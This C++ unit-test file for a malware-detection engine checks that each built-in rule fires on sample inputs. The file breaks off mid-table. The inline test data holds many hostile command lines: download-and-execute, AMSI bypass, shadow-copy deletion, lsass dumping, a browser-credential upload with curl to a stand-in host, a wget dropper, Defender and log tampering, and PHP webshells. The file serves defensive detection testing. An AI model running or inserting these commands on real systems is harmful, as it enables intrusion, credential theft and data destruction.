// Every built-in rule fires on at least one real input: files made by tools
// (fixtures of the parsers' own tests) or short scripts written here.
#include <set>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "internal/base/encoding.h"
#include "internal/base/hash.h"
#include "internal/base/testing/temp_dir.h"
#include "internal/engine/builtin_rules.h"
#include "internal/engine/engine.h"
#include "internal/engine/engine_state.h"
#include "internal/engine/extract.h"
#include "internal/engine/pipeline.h"

namespace engine {
namespace {

// One input and the rule it must set off. The tables fill the fields by position, so their order
// is part of every initializer. One input may serve several rows: clam-upx.exe stands for both
// SVHE-PE-RWX and SVHE-PE-UPX. One rule may also have several rows, as SVHE-STR-RANSOM-NOTE has a
// program and a text note.
struct row {
  // Compared as a whole string with the ID of a detection and with the id of a compiled rule, so
  // it must be spelled exactly as the rules document spells it.
  std::string rule;
  // Joined to TESTDATA_DIR with a slash. When it is not empty it wins and the text field is never
  // looked at.
  std::string fixture;  // a file under testdata/, or empty for text
  // The bytes themselves, not a name. They may hold NUL bytes, as the UTF-16 script row does, so
  // they have to travel as a std::string with its length and never as a C string.
  std::string text;
  // Part of what is judged, not a mere label: clam.exe appears in four rows, and only the path
  // differs between them, as with factura.pdf.exe for the double extension and a Downloads folder
  // for SVHE-PATH-EXEC-USER. Changing a path can therefore stop a row from firing though its bytes
  // are the same.
  std::string path;     // the name the facts report
};

std::string repeat(const std::string& s, int n) {
  std::string out;
  for (int i = 0; i < n; ++i) out += s;
  return out;
}

// Grows head by whole copies of fill until it holds at least size bytes. The last copy is not cut,
// so the result can pass size by up to one byte less than the length of fill. The batch loader row
// starts with 37 bytes and adds 13-byte lines: 80657 copies give 1048578 bytes for a requested
// 1048576. A head that is already long enough comes back unchanged. The fill must not be empty,
// because the loop ends only when head grows.
std::string padded(std::string head, size_t size, const std::string& fill) {
  while (head.size() < size) head += fill;
  // The parameter was taken by value, so the caller's own string is untouched and can be padded
  // again to another size.
  return head;
}

// Turns ASCII text into UTF-16LE with a byte order mark, giving 2 + 2n bytes for n characters. It
// holds for ASCII only: a byte of a multi-byte UTF-8 character would become a code unit of its
// own.
std::string utf16le(const std::string& ascii) {
  // The byte order mark U+FEFF in little-endian order, low byte first. encodedPowerShell below
  // builds the same kind of text without it.
  std::string out = "\xFF\xFE";
  // The low byte comes first and the zero high byte second, so 'S' becomes 53 00. The braces
  // matter: they make a string of these two characters, whereas parentheses would ask for as many
  // NULs as the character's code.
  for (char c : ascii) out += std::string{c, '\0'};
  return out;
}

// The table both coverage tests share: one runs every row, the other checks that no rule of the
// engine lacks one. A new built-in rule therefore needs a row here in the same change. Rows are
// judged independently of one another, so their order has no effect on the result.
const std::vector<row>& rows() {
  // Built on the first call and kept until the process ends, which matters because the initializer
  // does real work: two of the texts are padded to about 1 MiB. The padding, repetition and UTF-16
  // conversion run once here and not once for each test that walks the table.
  static const std::vector<row> r = {
      {"SVHE-PE-RWX", "pe/clamav/clam-upx.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-UPX", "pe/clamav/clam-upx.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-PACKER", "pe/clamav/clam-aspack.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-HIGH-ENTROPY-TEXT", "pe/clamav/clam-petite.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-ENTRY-OUTSIDE", "pe/clamav/clam.exe", "", "/work/in/a.exe"},
      {"SVHE-ELF-RWX", "elf/tiny-rwx", "", "/work/in/a"},
      {"SVHE-ELF-EXEC-STACK", "elf/tiny-execstack", "", "/work/in/a"},
      {"SVHE-MACHO-RWX", "macho/librwx.dylib", "", "/work/in/a.dylib"},
      {"SVHE-DOC-OOXML-MACRO", "zip/macro.xlsm", "", "/work/in/a.xlsm"},
      {"SVHE-DOC-OLE-MACRO", "ole/macro.doc", "", "/work/in/a.doc"},
      {"SVHE-DOC-OOXML-EXTERNAL-TEMPLATE", "zip/remote-template.docx", "", "/work/in/a.docx"},
      {"SVHE-DOC-EXTERNAL-REL", "zip/remote-template.docx", "", "/work/in/a.docx"},
      {"SVHE-PDF-JS", "pdf/openaction-js.pdf", "", "/work/in/a.pdf"},
      {"SVHE-PDF-OPENACTION-JS", "pdf/openaction-js.pdf", "", "/work/in/a.pdf"},
      {"SVHE-PDF-LAUNCH", "pdf/launch.pdf", "", "/work/in/a.pdf"},
      {"SVHE-PDF-EMBEDDED-EXE", "pdf/attachment-pe.pdf", "", "/work/in/a.pdf"},
      {"SVHE-PDF-ENCRYPTED", "pdf/encrypted.pdf", "", "/work/in/a.pdf"},
      {"SVHE-PDF-COMPRESSED-JS", "pdf/hidden-js.pdf", "", "/work/in/a.pdf"},
      {"SVHE-ARCHIVE-TRAVERSAL", "tar/traversal.tar", "", "/work/in/a.tar"},
      {"SVHE-ARCHIVE-BOMB", "members/bomb.zip", "", "/work/in/a.zip"},
      {"SVHE-ARCHIVE-ENCRYPTED", "members/encrypted.zip", "", "/work/in/a.zip"},
      {"SVHE-PATH-DOUBLE-EXT", "pe/clamav/clam.exe", "", "/work/in/factura.pdf.exe"},
      {"SVHE-PATH-RLO", "pe/clamav/clam.exe", "", "/work/in/fact\u202Eexe.pdf"},
      {"SVHE-PATH-EXT-MISMATCH", "elf/tiny-static", "", "/work/in/photo.jpg"},
      {"SVHE-PATH-EXEC-USER", "pe/clamav/clam.exe", "", "/Users/ana/Downloads/setup.exe"},
      {"SVHE-UNSIGNED-EXEC", "elf/tiny-static", "", "/tmp/a"},
      {"SVHE-MACHO-UNSIGNED", "macho/librwx.dylib", "", "/work/in/a.dylib"},

      // testdata/rules/, made by its make.sh.
      {"SVHE-PE-ENTROPY-WHOLE", "rules/pe-tiny-overlay.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-OVERLAY", "rules/pe-tiny-overlay.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-TIMESTAMP-ANOMALY", "rules/pe-tiny-overlay.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-LOW-IMPORTS-HIGH-ENTROPY", "rules/pe-tiny-overlay.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-INJECTION-IMPORTS", "rules/pe-imports.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-REMOTE-THREAD", "rules/pe-imports.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-PERSISTENCE-IMPORTS", "rules/pe-imports.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-KEYLOG", "rules/pe-imports.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-TLS-CALLBACKS", "rules/pe-tls-packed.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-ENCRYPTED-DATA", "rules/pe-encrypted-data.exe", "", "/work/in/a.exe"},
      {"SVHE-PE-ANTI-VM", "rules/pe-strings.exe", "", "/work/in/a.exe"},
      {"SVHE-STR-CREDENTIAL", "rules/pe-strings.exe", "", "/work/in/a.exe"},
      {"SVHE-STR-INJECTION", "rules/pe-strings.exe", "", "/work/in/a.exe"},
      {"SVHE-STR-RANSOM-NOTE", "rules/pe-strings.exe", "", "/work/in/a.exe"},
      {"SVHE-NET-MANY-URLS", "rules/pe-strings.exe", "", "/work/in/a.exe"},
      {"SVHE-NET-SUSPICIOUS-TLD", "rules/pe-strings.exe", "", "/work/in/a.exe"},
      {"SVHE-BIN-CRYPTOMINER", "rules/pe-strings.exe", "", "/work/in/a.exe"},
      {"SVHE-BIN-INFOSTEALER", "rules/pe-strings.exe", "", "/work/in/a.exe"},
      {"SVHE-ELF-SYSTEMD-SELF-INSTALL", "rules/elf-strings", "", "/work/in/a"},
      {"SVHE-ELF-CRON-PERSIST", "rules/elf-strings", "", "/work/in/a"},
      {"SVHE-ELF-BUSYBOX-DROPPER", "rules/elf-strings", "", "/work/in/a"},
      {"SVHE-BIN-PROCESS-MASQUERADE", "rules/elf-strings", "", "/work/in/a"},
      {"SVHE-ELF-UPX", "rules/elf-upx-names", "", "/work/in/a"},
      {"SVHE-ELF-NO-SECTIONS", "rules/elf-no-sections", "", "/work/in/a"},
      {"SVHE-ELF-HIGH-ENTROPY", "rules/elf-random-data", "", "/work/in/a"},
      {"SVHE-MACHO-SUSPICIOUS-DYLIB", "rules/macho-loader", "", "/work/in/a"},
      {"SVHE-MACHO-SELF-MODIFYING-LOADER", "rules/macho-loader", "", "/work/in/a"},
      {"SVHE-MACHO-HIGH-ENTROPY", "rules/macho-random-text.dylib", "", "/work/in/a.dylib"},
      {"SVHE-MACHO-ENCRYPTED", "rules/macho-encrypted.dylib", "", "/work/in/a.dylib"},
      {"SVHE-MACHO-DYLD-ENV", "rules/macho-dyld-env.dylib", "", "/work/in/a.dylib"},
      {"SVHE-MACHO-DANGEROUS-ENTITLEMENT", "rules/macho-entitled.dylib", "", "/work/in/a.dylib"},
      {"SVHE-DOC-OLE-EMBEDDED", "rules/ole-embedded.doc", "", "/work/in/a.doc"},
      {"SVHE-DOC-EMBEDDED-EXE", "rules/docx-with-exe.docx", "", "/work/in/a.docx"},
      {"SVHE-DOC-OOXML-EXTERNAL-RELATIONSHIP", "rules/xlsm-external.xlsm", "", "/work/in/a.xlsm"},
      {"SVHE-PDF-OBFUSCATED", "rules/pdf-obfuscated.pdf", "", "/work/in/a.pdf"},

      {"SVHE-SCRIPT-PS-ENCODED", "", "powershell -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA\n", "/work/in/a.ps1"},
      {"SVHE-SCRIPT-BATCH-LARGE-PS-LOADER", "",
       padded("@echo off\npowershell -c \"IEX (gc x)\"\n", 1048576, "rem padding\r\n"), "/work/in/a.bat"},
      {"SVHE-SCRIPT-DOWNLOAD", "", "IEX (New-Object Net.WebClient).DownloadString('http://a.example/x')\n",
       "/work/in/a.ps1"},
      {"SVHE-SCRIPT-AMSI-BYPASS", "", "[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils')\n",
       "/work/in/a.ps1"},
      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "", "vssadmin delete shadows /all /quiet\n", "/work/in/a.bat"},
      {"SVHE-SCRIPT-CREDENTIAL", "", "procdump -ma lsass.exe out.dmp\n", "/work/in/a.bat"},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE", "",
       "#!/bin/sh\ncp x ~/Library/LaunchAgents/com.x.plist\nxattr -d com.apple.quarantine /tmp/x\n", "/work/in/a.sh"},
      {"SVHE-SCRIPT-ENCODED-PAYLOAD", "",
       "$p = 'SUVYIChOZXctT2JqZWN0IE5ldC5XZWJDbGllbnQpLkRvd25sb2FkU3RyaW5nKCdodHRwOi8vYS5leGFtcGxlL3gnKQ=='\n",
       "/work/in/a.ps1"},
      {"SVHE-SCRIPT-PASSWORD-THEFT", "",
       "#!/bin/sh\nosascript -e 'display dialog \"Password:\" default answer \"\" with hidden answer'\n",
       "/work/in/a.sh"},
      {"SVHE-SCRIPT-INFOSTEALER", "",
       "#!/bin/sh\ncp ~/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data /tmp/l\n"
       "curl -F file=@/tmp/l http://a.example/u\n",
       "/work/in/a.sh"},
      {"SVHE-SCRIPT-CLICKFIX", "", "navigator.clipboard.writeText(\"powershell -w hidden -c iwr http://a.example\");\n",
       "/work/in/a.js"},
      {"SVHE-SCRIPT-DEFENSE-TAMPER", "", "Set-MpPreference -DisableRealtimeMonitoring $true\n", "/work/in/a.ps1"},
      {"SVHE-SCRIPT-LOG-TAMPER", "", "wevtutil cl System\n", "/work/in/a.bat"},
      {"SVHE-SCRIPT-SYSTEM-LOCKDOWN", "",
       "reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\System /v DisableChangePassword /t "
       "REG_DWORD /d 1\n",
       "/work/in/a.bat"},
      {"SVHE-SCRIPT-OBFUSCATED-WSH", "",
       "var s = new ActiveXObject('WScript.Shell');\n" + repeat("var _0x1a2b = _0x3c4d;\n", 20), "/work/in/a.js"},
      {"SVHE-SCRIPT-PS-AES-LOADER", "",
       "$a = New-Object System.Security.Cryptography.AesManaged\n$d = $a.CreateDecryptor()\n"
       "[System.Reflection.Assembly]::Load($b)\n",
       "/work/in/a.ps1"},
      {"SVHE-SCRIPT-IP-DROPPER", "", "#!/bin/sh\nwget http://1.2.3.4/bot -O /tmp/bot; chmod +x /tmp/bot; /tmp/bot\n",
       "/work/in/a.sh"},
      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL", "",
       "Set s = CreateObject(\"WScript.Shell\")\ns.Run \"powershell -w hidden -nop -c calc\", 0\n", "/work/in/a.vbs"},
      {"SVHE-SCRIPT-WSH-PADDED", "",
       padded("var s = new ActiveXObject('WScript.Shell');\ns.Run('calc');\n", 1048576, "// padding\n"),
       "/work/in/a.js"},
      {"SVHE-SCRIPT-WSH-UTF16", "", utf16le("Set s = CreateObject(\"WScript.Shell\")\r\n"), "/work/in/a.vbs"},
      {"SVHE-SCRIPT-WSH-WORDSALAD", "",
       "var s = new ActiveXObject('WScript.Shell');\n" + repeat("var abcdefghijklmnopqrstuvwxyz = 1;\n", 30),
       "/work/in/a.js"},
      {"SVHE-SCRIPT-LOLBIN", "", "rundll32.exe advpack.dll,LaunchINFSection x.inf\n", "/work/in/a.bat"},
      {"SVHE-SCRIPT-AUTORUN", "",
       "reg add \"HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\" /v x /d c:\\x.exe\n", "/work/in/a.bat"},
      {"SVHE-SCRIPT-CREDENTIAL-SEARCH", "", "findstr /si password *.xml\n", "/work/in/a.bat"},
      {"SVHE-SCRIPT-DOMAIN-RECON", "", "nltest /dclist:corp\n", "/work/in/a.bat"},
      {"SVHE-SCRIPT-SECURITY-RECON", "", "Get-WmiObject -Namespace root\\SecurityCenter2 -Class AntiVirusProduct\n",
       "/work/in/a.ps1"},
      {"SVHE-SCRIPT-EXFIL-TOOL", "", "#!/bin/sh\nrclone copy /data remote:bucket\n", "/work/in/a.sh"},
      // Backticks, carets, eval(, a 2100-character line and an encoded download: five signals of seven.
      {"SVHE-SCRIPT-OBFUSCATION", "",
       "$a = 'I`n`v`o`k`e'; $b = 'c^m^d^^^^^^^^^^'; eval($a)\n$c = '" + std::string(2100, 'y') + "'\n"
       "$d = 'SUVYIChOZXctT2JqZWN0IE5ldC5XZWJDbGllbnQpLkRvd25sb2FkU3RyaW5nKCdodHRwOi8vYS5leGFtcGxlL3gnKQ=='\n",
       "/work/in/a.ps1"},
      {"SVHE-SCRIPT-PS-FORMAT-OBFUSCATION", "", "[type](\"{1}{0}\" -f 'ment','System.Manage')\n", "/work/in/a.ps1"},
      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "", "#!/bin/sh\necho 'ssh-rsa AAAA' >> ~/.ssh/authorized_keys\n",
       "/work/in/a.sh"},
      {"SVHE-SCRIPT-ACCOUNT-CREATE", "", "#!/bin/sh\nuseradd -m -p $(openssl passwd x) helper\n", "/work/in/a.sh"},
      {"SVHE-SCRIPT-PHP-CAMPAIGN-MARKER", "", "<!--ab12CD34-->\n<?php echo 1; ?>\n", "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "", "<?php eval($_POST['c']); ?>\n", "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-TEMPDIR-DROPPER", "",
       "<?php $d = is_writable(\"/dev/shm\") ? \"/dev/shm\" : sys_get_temp_dir(); ?>\n", "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-XOR-POST", "",
       "<?php $k = $_POST['k']; for ($i = 0; $i < strlen($k); $i++) $o .= chr(ord($k[$i]) ^ 42); ?>\n",
       "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-CHUNKED-PAYLOAD", "", "<?php\n" + repeat("$a .= \"QUJD\";\n", 20), "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-GOTO-OBFUSCATION", "",
       "<?php\n" + repeat("goto abcd1;\n", 25) + repeat("$x = \"\\x41\\101\";\n", 10), "/work/in/a.php"},
      {"SVHE-SCRIPT-WP-FAKE-PLUGIN", "", "<?php\n/*\nPlugin Name: Wordfence\n * Description:\n */\n", "/work/in/a.php"},
      {"SVHE-SCRIPT-CGI-WEBSHELL", "",
       "#!/usr/bin/python3\nimport cgi, os, base64\nf = cgi.FieldStorage()\n"
       "os.system(base64.b64decode(f.getvalue('c')))\n",
       "/work/in/a.py"},
      {"SVHE-WEB-HTACCESS-CGI", "", "Options +ExecCGI\nAddHandler cgi-script .cgi\n", "/work/in/.htaccess"},
      {"SVHE-WEB-HTACCESS-PHP-IN-MEDIA", "", "AddType application/x-httpd-php .jpg\n", "/work/in/.htaccess"},
      {"SVHE-SCRIPT-PHP-REMOTE-EVAL", "",
       "<?php $url = \"http://a.example/p.txt\"; $c = file_get_contents($url); eval(\"?>\" . $c); ?>\n",
       "/work/in/a.php"},
      {"SVHE-DOC-MACRO-AUTOEXEC", "", "Sub AutoOpen()\n  CreateObject(\"WScript.Shell\").Run \"calc\"\nEnd Sub\n",
       "/work/in/a.vbs"},
      {"SVHE-STR-RANSOM-NOTE", "",
       "All your files have been encrypted.\nSend 0.05 BTC to our bitcoin wallet for the decryption key.\n",
       "/work/in/README.txt"},
      {"SVHE-BIN-CRYPTOMINER", "", "#!/bin/sh\n/tmp/.k -o stratum+tcp://pool.example.invalid:3333 --donate-level 1\n",
       "/work/in/a.sh"},
  };
  // Handing out a reference is sound because the vector is static, and it spares each caller a
  // copy of the megabyte texts.
  return r;
}

// Takes bytes in memory through fact extraction, the step that comes before evaluate. Every check
// in these tests goes through here, so a fixture from disk, an inline script and a truncated
// executable are all treated alike. The path is handed over separately from the content, which
// lets one set of bytes be tried under several names.
Fact factsOf(const std::string& bytes, const std::string& path) {
  // A new context for each input, so nothing kept in it can pass from one case to the next.
  scanCtx ctx;
  // The two limits are the engine's default ones and not values chosen for the tests. A fixture
  // must show its trait within them.
  ctx.maxSection = kDefaultMaxSectionBytes;
  ctx.maxString = kDefaultMaxStringBytes;
  // The size and the hash are both taken from the bytes given, so for a shortened input they
  // describe the shortened input and not the file it was cut from. Only the facts of the result
  // are kept.
  return extractFacts(ctx, bytes, static_cast<int64_t>(bytes.size()), base::Sha256Hex(bytes), path).facts;
}

// Checks that each row's rule is among those that fire, without requiring it to be the only one.
// Several rows share a fixture, and rules/pe-strings.exe alone must set off eight different rules,
// so an exact match on the list could not hold.
TEST(BuiltinRuleFixtures, EachRowFiresItsRule) {
  // One engine serves the whole table, so the rules are loaded once and each row is judged by the
  // same set.
  Engine e = *NewRulesOnly();
  for (const row& r : rows()) {
    // An empty fixture name selects the inline text; otherwise the file is read whole from the
    // test data directory.
    const std::string bytes =
        r.fixture.empty() ? r.text : base::testing::ReadFile(std::string(TESTDATA_DIR) + "/" + r.fixture);
    // Stops the test when a row yields nothing to scan, either because its file came back empty or
    // because both of its fields are blank. Without this the row would show up below as a rule
    // that did not fire, which points to the wrong place. Being an ASSERT, it also skips the rows
    // that follow.
    ASSERT_FALSE(bytes.empty()) << r.rule;
    // Applies the engine's compiled rules to the facts directly, so a failure here lies in the
    // extraction or in the rule itself.
    judgement j = evaluate(e.state().rules, factsOf(bytes, r.path));
    // The IDs are gathered into a list, and not merely searched, so that a failing row prints what
    // did fire beside the ID that was wanted.
    std::vector<std::string> fired;
    for (const Detection& d : j.detections) fired.push_back(d.ID);
    // An EXPECT, so one run reports every failing row. The message names the fixture, or the path
    // for an inline row, and leaves out the text, which for the padded scripts is more than a
    // million bytes long.
    EXPECT_THAT(fired, ::testing::Contains(r.rule)) << r.rule << " on " << (r.fixture.empty() ? r.path : r.fixture);
  }
}

// The counterpart of the test above: it starts from the rules the engine holds and looks for a row
// for each. It checks that direction only. A row whose ID belongs to no rule passes here and has
// to be caught by the test that looks for the ID among the detections.
TEST(BuiltinRuleFixtures, EveryRuleHasARow) {
  Engine e = *NewRulesOnly();
  std::set<std::string> covered;
  // A set, because a rule with two rows needs to be counted once and is then looked up by ID.
  for (const row& r : rows()) covered.insert(r.rule);
  // Each rule without a row is reported by its id and the loop goes on, so a batch of new rules
  // shows all its gaps in one run.
  for (const compiledRule& rule : e.state().rules) EXPECT_TRUE(covered.contains(rule.id)) << rule.id;
}

// Tells whether one named rule is among the detections for an input; whatever else fires is
// ignored. The name must match exactly: an ID that no rule bears also gives false, so an
// EXPECT_FALSE cannot tell a misspelled name from a rule that stayed quiet. A case that must fire
// under the same ID guards against that.
bool fires(const Engine& e, const std::string& rule, const std::string& bytes, const std::string& path) {
  // The caller's engine is reused, so a table of a hundred cases does not load the rules a hundred
  // times.
  judgement j = evaluate(e.state().rules, factsOf(bytes, path));
  for (const Detection& d : j.detections)
    if (d.ID == rule) return true;
  // Also the answer when the input sets off nothing at all, since the loop then has no detections
  // to walk.
  return false;
}

// Inputs that show part of a trait only: an error message that names a key to
// decrypt, a note on protecting files, an executable whose section table lies
// past what was read.
TEST(BuiltinRuleFixtures, PartOfATraitDoesNotFire) {
  // These inputs complement the table: each is near a rule that has a firing row there, and the
  // rule has to stay quiet on it.
  Engine e = *NewRulesOnly();
  EXPECT_FALSE(fires(e, "SVHE-STR-RANSOM-NOTE", "error: could not decrypt key\n", "/work/in/log.txt"));
  EXPECT_FALSE(fires(e, "SVHE-STR-RANSOM-NOTE",
                     "If your files are ever encrypted by ransomware, do not pay: we restore from backups.\n",
                     "/work/in/README.txt"));
  // The same executable that serves the SVHE-ELF-RWX row. It has a section table, which the checks
  // below confirm before the file is cut just in front of it.
  const std::string elf = base::testing::ReadFile(std::string(TESTDATA_DIR) + "/elf/tiny-rwx");
  // Unsigned and 64 bits wide, so that all eight bytes of the header field fit and the shifts
  // below are well defined.
  uint64_t sectionTable = 0;  // e_shoff of a 64-bit little-endian header
  // Reads the field from its last byte to its first, since the most significant byte comes last in
  // little-endian order; bytes 78 10 followed by zeros give 0x1078. The cast keeps a byte of 0x80
  // or more from being sign-extended and setting all the higher bits. at() throws if the file is
  // too short to hold the field.
  for (int i = 7; i >= 0; --i) sectionTable = sectionTable << 8 | static_cast<unsigned char>(elf.at(0x28 + i));
  // The ELF header of a 64-bit file takes 64 bytes, so a larger offset means the cut keeps the
  // header whole. It also rules out an offset of zero, which means there is no table and would
  // leave an empty slice that proves nothing.
  ASSERT_GT(sectionTable, 64u);
  // The table must start inside the file, or else the cut would remove nothing and the check below
  // would judge the complete executable.
  ASSERT_LT(sectionTable, elf.size());
  // The slice ends where the table would begin, while its header still gives the table's offset. A
  // table that was not reached is thus told apart from a file with none, which is what the
  // rules/elf-no-sections row stands for.
  EXPECT_FALSE(fires(e, "SVHE-ELF-NO-SECTIONS", elf.substr(0, sectionTable), "/work/in/a"));
}

// An input and whether the rule must fire on it.
struct formCase {
  // Filled by position in this order, with the text before the path. All three are strings, so
  // swapping two of them still compiles and merely judges the wrong bytes under the wrong name.
  std::string rule, text, path;
  // The expected answer. It shares its name with the function that computes the actual one, but is
  // reached only through a case object, so the two do not clash.
  bool fires;
};

// Runs a table that mixes inputs that must fire with inputs that must not. Comparing the two
// booleans covers both directions: a missed trait and a false alarm fail in the same way, and the
// message shows which was expected.
void expectEachCase(const Engine& e, const std::vector<formCase>& cases) {
  // The loop continues after a mismatch. The whole text goes into the message, because many cases
  // share a rule and a path and only the text tells them apart.
  for (const formCase& c : cases)
    EXPECT_EQ(fires(e, c.rule, c.text, c.path), c.fires) << c.rule << " on " << c.path << ": " << c.text;
}

// PowerShell's -EncodedCommand form of a command: Base64 of its UTF-16LE text.
std::string encodedPowerShell(std::string_view command) {
  // No byte order mark is put in front, unlike in utf16le above, because PowerShell takes the
  // decoded bytes as the command itself.
  std::string wide;
  // As in utf16le, the braces build a two-character string, and only ASCII input comes out right.
  // The four letters of calc become the eight bytes 63 00 61 00 6C 00 63 00.
  for (char c : command) wide += std::string{c, '\0'};
  // The zero bytes disappear into the encoding, so the result can sit inside an ordinary ASCII
  // batch or registry text. In standard Base64 the eight bytes of calc give YwBhAGwAYwA=.
  return base::Base64Encode(wide);
}

// Plain variants of a rule's own trait: an auto-run macro that starts its command
// with VBA's Shell (under each name Office runs by itself, ActiveX events that fire
// as the document draws included), the tampering or destruction hidden in an
// encoded command, a macro that starts hidden PowerShell through Windows Script
// Host, a password dialog in an AppleScript source file, a start-up key in a
// registry file, protection switched off in a registry file, AMSI turned off
// through the Windows Script Host setting, a PHP shell that calls through a
// variable, and .htaccess handler blocks that run media as PHP or files as CGI.
TEST(BuiltinRuleFixtures, VariantOfATraitFires) {
  // The inputs that must fire stand in two tables and a loop over names; those that must not are
  // written out at the end, each next to the reason it is harmless.
  Engine e = *NewRulesOnly();
  // Has no expected result, unlike formCase, because every entry of the two tables below has to
  // fire.
  struct variant {
    std::string rule, text, path;
  };
  // Ends with the switch and a space so that the encoded command can follow directly. In the rows
  // built on it the command's own words occur nowhere in the bytes, so each row checks that the
  // trait is found beneath the Base64.
  const std::string launch = "@echo off\npowershell -nop -w hidden -enc ";
  // Each entry names a different rule, which is why the loop over this table can identify a
  // failure by the rule alone. The backup and Defender entries encode the very commands that their
  // rows in rows() carry in plain text.
  const std::vector<variant> variants = {
      {"SVHE-DOC-MACRO-AUTOEXEC",
       "Attribute VB_Name = \"Module1\"\nSub AutoOpen()\n    Shell \"cmd /c start /b %TEMP%\\u.exe\", vbHide\nEnd Sub\n",
       "/work/in/a.bas"},
      {"SVHE-SCRIPT-AMSI-BYPASS",
       launch + encodedPowerShell("[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils')"
                                  ".GetField('amsiInitFailed','NonPublic,Static').SetValue($null,$true)") + "\n",
       "/work/in/a.bat"},
      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", launch + encodedPowerShell("vssadmin delete shadows /all /quiet") + "\n",
       "/work/in/a.bat"},
      {"SVHE-SCRIPT-DEFENSE-TAMPER",
       launch + encodedPowerShell("Set-MpPreference -DisableRealtimeMonitoring $true") + "\n", "/work/in/a.bat"},
      {"SVHE-SCRIPT-LOG-TAMPER", launch + encodedPowerShell("wevtutil cl Security; wevtutil cl System") + "\n",
       "/work/in/a.bat"},
      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL",
       "Attribute VB_Name = \"Module1\"\nSub Informe()\n    CreateObject(\"WScript.Shell\").Run \"powershell -w hidden "
       "-c Get-Date\", 0\nEnd Sub\n",
       "/work/in/a.bas"},
      {"SVHE-SCRIPT-PASSWORD-THEFT",
       "set p to text returned of (display dialog \"macOS needs your password\" default answer \"\" with hidden "
       "answer)\n",
       "/work/in/update.applescript"},
      {"SVHE-SCRIPT-AUTORUN",
       "Windows Registry Editor Version 5.00\n\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]"
       "\n\"upd\"=\"powershell -w hidden -c iex(iwr http://192.0.2.7/a)\"\n",
       "/work/in/settings.reg"},
  };
  // The rest of a procedure from its parentheses on, so that a name put in front makes it
  // complete: AutoNew gives Private Sub AutoNew() and the Shell call. The click handler further
  // down uses the same tail, which leaves the procedure's name as the only difference between
  // firing and not firing.
  const std::string shell = "()\n    Shell \"cmd /c start /b %TEMP%\\u.exe\", vbHide\nEnd Sub\n";
  // Eleven names that must each count as running by themselves, including events of numbered
  // controls such as Frame1_Layout. The text starts from a std::string because a literal and a
  // plain char pointer cannot be added together.
  for (const char* name : {"AutoNew", "AutoExit", "Auto_Close", "Document_Close", "Document_New", "Workbook_Activate",
                           "InkPicture1_Painted", "Frame1_Layout", "MultiPage1_Layout", "InkEdit1_GotFocus",
                           "WebBrowser1_DocumentComplete"})
    EXPECT_TRUE(fires(e, "SVHE-DOC-MACRO-AUTOEXEC", std::string("Private Sub ") + name + shell, "/work/in/a.bas")) << name;
  // The signature line and blank line that open a registry file. Key headers and values are
  // appended to it, and each appended piece brings its own line ending.
  const std::string regFile = "Windows Registry Editor Version 5.00\n\n";
  // A key header without a value, which by itself switches nothing off. In one case below a second
  // header follows it, so the value there belongs to the Real-Time Protection subkey and not to
  // this key.
  const std::string defender = "[HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows Defender]\n";
  // The bare key path, without quotes or brackets, because the cases wrap it differently: quoted
  // for reg add, bracketed in a registry file, and extended by the value's name for RegWrite. The
  // PowerShell cases write their path out since they need the drive form with a colon.
  const std::string wshSettings = "HKCU\\Software\\Microsoft\\Windows Script\\Settings";
  // Several entries here share a rule on purpose: AMSI is switched off in five spellings and a PHP
  // request is executed in five. Each spelling needs its own entry, since a rule that knows one
  // form may still miss another.
  const std::vector<variant> moreVariants = {
      {"SVHE-SCRIPT-DEFENSE-TAMPER", regFile + defender + "\"DisableAntiSpyware\"=dword:00000001\n", "/work/in/a.reg"},
      {"SVHE-SCRIPT-DEFENSE-TAMPER",
       regFile + defender + "\n[HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows Defender\\Real-Time "
                            "Protection]\n\"DisableRealtimeMonitoring\"=DWORD:00000001\n",
       "/work/in/a.reg"},
      {"SVHE-SCRIPT-AMSI-BYPASS", "@echo off\nreg add \"" + wshSettings + "\" /v AmsiEnable /t REG_DWORD /d 0 /f\n",
       "/work/in/a.bat"},
      {"SVHE-SCRIPT-AMSI-BYPASS", regFile + "[" + wshSettings + "]\n\"AmsiEnable\"=dword:00000000\n", "/work/in/a.reg"},
      {"SVHE-SCRIPT-AMSI-BYPASS",
       "Set-ItemProperty -Path 'HKCU:\\Software\\Microsoft\\Windows Script\\Settings' -Name AmsiEnable -Value 0\n",
       "/work/in/a.ps1"},
      {"SVHE-SCRIPT-AMSI-BYPASS",
       "Set-ItemProperty 'HKCU:\\Software\\Microsoft\\Windows Script\\Settings' AmsiEnable 0\n", "/work/in/a.ps1"},
      {"SVHE-SCRIPT-AMSI-BYPASS",
